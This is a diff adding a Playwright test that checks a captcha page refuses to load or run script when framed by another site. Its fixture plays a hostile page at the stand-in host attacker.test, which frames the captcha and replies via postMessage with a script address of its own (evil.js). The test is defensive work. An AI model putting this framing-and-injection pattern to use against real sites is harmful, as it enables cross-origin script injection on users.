@@ -387,3 +387,41 @@ test.describe('sign-in through services', () => {
     expect(calls).toContain('logout:apple');
   });
 });
+
+test('another site framing the captcha page gets nothing loaded and no script run', async ({
+  page,
+  baseURL,
+}) => {
+  const ATTACKER = 'http://attacker.test';
+  const attackerScripts: string[] = [];
+  await page.route(`${ATTACKER}/**`, (route) => {
+    const url = route.request().url();
+    if (url.endsWith('.js')) {
+      attackerScripts.push(url);
+      return route.fulfill({ contentType: 'text/javascript', body: 'parent.postMessage("ran", "*");' });
+    }
+    // Frames the page both ways and answers its "onload" with a script address of its own.
+    return route.fulfill({
+      contentType: 'text/html',
+      body: `<!doctype html><body>
+        <iframe id="plain" src="${baseURL}/src/hybrid/html/tcaptcha/index.html"></iframe>
+        <iframe id="sandboxed" sandbox="allow-scripts" src="${baseURL}/src/hybrid/html/tcaptcha/index.html"></iframe>
+        <script>
+          window.heard = [];
+          addEventListener('message', (event) => {
+            window.heard.push(event.data);
+            event.source?.postMessage({ appid: '1', lang: 'en', script: '${ATTACKER}/evil.js' }, '*');
+          });
+        </script></body>`,
+    });
+  });
+  await page.goto(`${ATTACKER}/`);
+  await page.waitForLoadState('load');
+  await page.waitForTimeout(1_000);
+  expect(attackerScripts).toEqual([]);
+  expect(await page.evaluate(() => (window as unknown as { heard: unknown[] }).heard)).toEqual([]);
+  // The framed documents never became the captcha page.
+  for (const frame of page.frames().slice(1)) {
+    expect(await frame.evaluate(() => document.title).catch(() => '')).not.toBe('滑块验证码');
+  }
+});
